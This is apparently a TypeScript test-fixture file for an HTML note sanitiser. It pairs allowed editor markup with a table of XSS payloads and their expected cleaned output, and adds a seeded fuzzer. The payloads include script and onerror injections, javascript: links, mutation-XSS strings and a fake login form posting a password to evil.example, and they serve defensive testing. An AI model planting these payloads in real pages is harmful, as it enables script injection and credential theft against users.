// Cases shared by the atlas's and the backend's note sanitiser tests.
import { NOTE_TAGS, cleanNoteAttribute, noteLinkRel } from './noteMarkup';

export const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

/** Markup the note editor writes: each is kept exactly. */
export const LEGITIMATE_NOTES: readonly (readonly [string, string])[] = [
  [
    'bold text, a link, a picture, colours, alignment and a resized picture',
    '<h2 class="ql-align-center"><strong>Karte</strong> <em>kursiv</em> <u>unter</u> H<sub>2</sub>O m<sup>2</sup></h2>' +
      '<p class="ql-align-right"><a href="https://www.example.org/karte" target="_blank" rel="noopener noreferrer">Link</a> ' +
      '<span style="color: rgb(230, 0, 0); background-color: rgb(255, 255, 0);">farbig</span> ' +
      '<strong style="color: #06c;">fett</strong></p>' +
      `<p><img src="${PNG}" style="width: 120px; height: 80px; float: left;"><img src="${PNG}" style="width: 50%;"></p>` +
      `<p class="ql-align-justify"><img src="${PNG}" style="display: block; margin: auto;" alt="Foto" width="40"></p>`,
  ],
  [
    'a same-tab and a mail link',
    '<p><a href="http://a.example/" target="_self">a</a> <a href="mailto:l@b.example">m</a></p>',
  ],
  ['a font run', '<p><span style="font-family: custom-vorla;">Schrift</span></p>'],
  [
    'lists, indents, a quote and an empty line',
    '<ol><li data-list="ordered"><span class="ql-ui"></span>eins</li><li data-list="bullet" class="ql-indent-1"><span class="ql-ui"></span>zwei</li>' +
      '<li data-list="checked"><span class="ql-ui"></span>drei</li></ol><blockquote>Zitat</blockquote><p><br></p>',
  ],
  ['headings', '<h1>1</h1><h3>3</h3><h4>4</h4><h5>5</h5><h6>6</h6>'],
];

/** Markup a note may not keep, and what is left of it. */
export const ATTACKS: readonly (readonly [string, string, string])[] = [
  ['a style element', '<style>header,nav{display:none}</style><p>a</p>', '<p>a</p>'],
  [
    'a stylesheet from another host',
    '<link rel="stylesheet" href="https://evil.example/s.css"><p>a</p>',
    '<p>a</p>',
  ],
  [
    'a fixed overlay',
    '<p style="position: fixed; inset: 0; z-index: 9999; background: white">Sitzung abgelaufen</p>',
    '<p>Sitzung abgelaufen</p>',
  ],
  [
    'position beside a colour',
    '<span style="position:fixed;top:0;COLOR: red">x</span>',
    '<span style="color: red;">x</span>',
  ],
  [
    'a picture in a style',
    '<span style="background-color: url(https://evil.example/t.png); background-image: url(https://evil.example/t.png)">x</span>',
    '<span>x</span>',
  ],
  ['an escaped style', '<span style="color: re\\64">x</span>', '<span>x</span>'],
  ['a style on a block', '<p style="color: red">x</p>', '<p>x</p>'],
  ['a foreign font', '<span style="font-family: Comic Sans MS, url(x)">x</span>', '<span>x</span>'],
  ['a font size', '<span style="font-size: 400px">x</span>', '<span>x</span>'],
  [
    'a picture size in calc',
    `<img src="${PNG}" style="width: calc(100vw); height: 100vh">`,
    `<img src="${PNG}">`,
  ],
  [
    'a form with a password field',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Anmelden</button></form>',
    'Anmelden',
  ],
  ['a form action on a button', '<button formaction="javascript:alert(1)">x</button>', 'x'],
  ['an id', '<p id="app-header">x</p><img id="toolbar" src="' + PNG + '">', `<p>x</p><img src="${PNG}">`],
  ['a name and data attributes', '<p name="a" data-x="1" data-list="bullet">x</p>', '<p>x</p>'],
  [
    'a class of the app',
    '<p class="ql-align-center toolbar ql-editor">x</p>',
    '<p class="ql-align-center">x</p>',
  ],
  ['a list marker class off its span', '<p class="ql-ui">x</p>', '<p>x</p>'],
  ['a picture from another host', '<img src="https://evil.example/p.png">', '<img>'],
  [
    'a picture from a relative address',
    '<img src="//evil.example/p.png" srcset="https://evil.example/p.png 2x">',
    '<img>',
  ],
  ['an svg picture address', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', '<img>'],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  ['a javascript: link in capitals and spaces', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
  ['a named window', '<a href="https://a.example" target="w">a</a>', '<a href="https://a.example">a</a>'],
  [
    'a weaker rel',
    '<a href="https://a.example" target="_blank" rel="opener">a</a>',
    '<a href="https://a.example" target="_blank" rel="noopener noreferrer">a</a>',
  ],
  [
    'a rel without a new tab',
    '<a href="https://a.example" rel="opener">a</a>',
    '<a href="https://a.example">a</a>',
  ],
  ['a script', '<p>a<script>alert(1)</script></p>', '<p>a</p>'],
  ['an svg with a script', '<svg><script>alert(1)</script><circle r="1"></circle></svg><p>b</p>', '<p>b</p>'],
  [
    'an svg animation that sets a link',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
    '',
  ],
  ['a math element', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
  [
    'event handlers',
    `<p onclick="alert(1)"><img src="${PNG}" onerror="alert(1)"></p>`,
    `<p><img src="${PNG}"></p>`,
  ],
  ['an iframe', '<iframe src="https://example.org"></iframe><p>b</p>', '<p>b</p>'],
  ['a video embed', '<iframe class="ql-video" src="https://evil.example/v"></iframe>', ''],
  [
    'a base and a refresh',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">x',
    'x',
  ],
  ['a table and a div', '<table><tr><td>a</td></tr></table><div>b</div>', 'ab'],
];

const XHTML = 'http://www.w3.org/1999/xhtml';

/** What a parsed note holds outside the allow-list: tags in other namespaces, unknown tags and attributes. */
export function markupOutsideAllowList(root: ParentNode): string[] {
  const found: string[] = [];
  for (const element of root.querySelectorAll('*')) {
    const tag = element.localName;
    if (element.namespaceURI !== XHTML || !NOTE_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const { name, value } of element.attributes) {
      if (tag === 'a' && name === 'rel' && value === noteLinkRel(element.getAttribute('target'))) continue;
      if (cleanNoteAttribute(tag, name, value) !== value) found.push(`<${tag} ${name}="${value}">`);
    }
  }
  return found;
}

/** The markup in the form a browser writes it, for comparing the two sanitisers' answers. */
export function reserialized(html: string): string {
  const template = document.createElement('template');
  template.innerHTML = html;
  return template.innerHTML;
}

// Pieces the fuzz puts into notes: markup of the editor, attacks and the characters parsers trip on.
const PIECES = [
  ...LEGITIMATE_NOTES.map(([, html]) => html),
  ...ATTACKS.map(([, html]) => html),
  '<',
  '>',
  '</',
  '/>',
  '"',
  "'",
  '=',
  ';',
  ':',
  ' style="',
  ' style=',
  'position: fixed',
  'url(',
  ' class="ql-align-center x"',
  ' onerror=alert(1) ',
  ' href="javascript:alert(1)"',
  ' src="https://evil.example/x.png"',
  '<!--',
  '-->',
  '<![CDATA[',
  ']]>',
  '&#x3c;',
  '&lt;script&gt;',
  '&quot;',
  '\u0000',
  '\n',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<template><img src=x onerror=alert(1)></template>',
  '<textarea></textarea><img src=x onerror=alert(1)>',
  '<a href="https://a.example" target="_blank">',
  '<span style="color: red; font-family: custom-vorla">',
  `<img src="${PNG}" style="width: 10px">`,
];

/** A deterministic pseudo-random source (mulberry32), so that a failing note can be made again. */
export function seeded(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

/** `count` notes made from the pieces by insertion, deletion, duplication and letter-case changes. */
export function mutatedNotes(count: number, seed = 25): string[] {
  const random = seeded(seed);
  const pick = <T>(items: readonly T[]): T => items[Math.floor(random() * items.length)]!;
  const notes: string[] = [];
  for (let n = 0; n < count; n++) {
    let note = pick(PIECES);
    const steps = 1 + Math.floor(random() * 6);
    for (let step = 0; step < steps; step++) {
      const at = Math.floor(random() * (note.length + 1));
      const to = Math.min(note.length, at + Math.floor(random() * 24));
      switch (Math.floor(random() * 4)) {
        case 0:
          note = note.slice(0, at) + pick(PIECES) + note.slice(at);
          break;
        case 1:
          note = note.slice(0, at) + note.slice(to);
          break;
        case 2:
          note = note.slice(0, to) + note.slice(at, to) + note.slice(to);
          break;
        default:
          note = note.slice(0, at) + note.slice(at, to).toUpperCase() + note.slice(to);
      }
    }
    notes.push(note);
  }
  return notes;
}
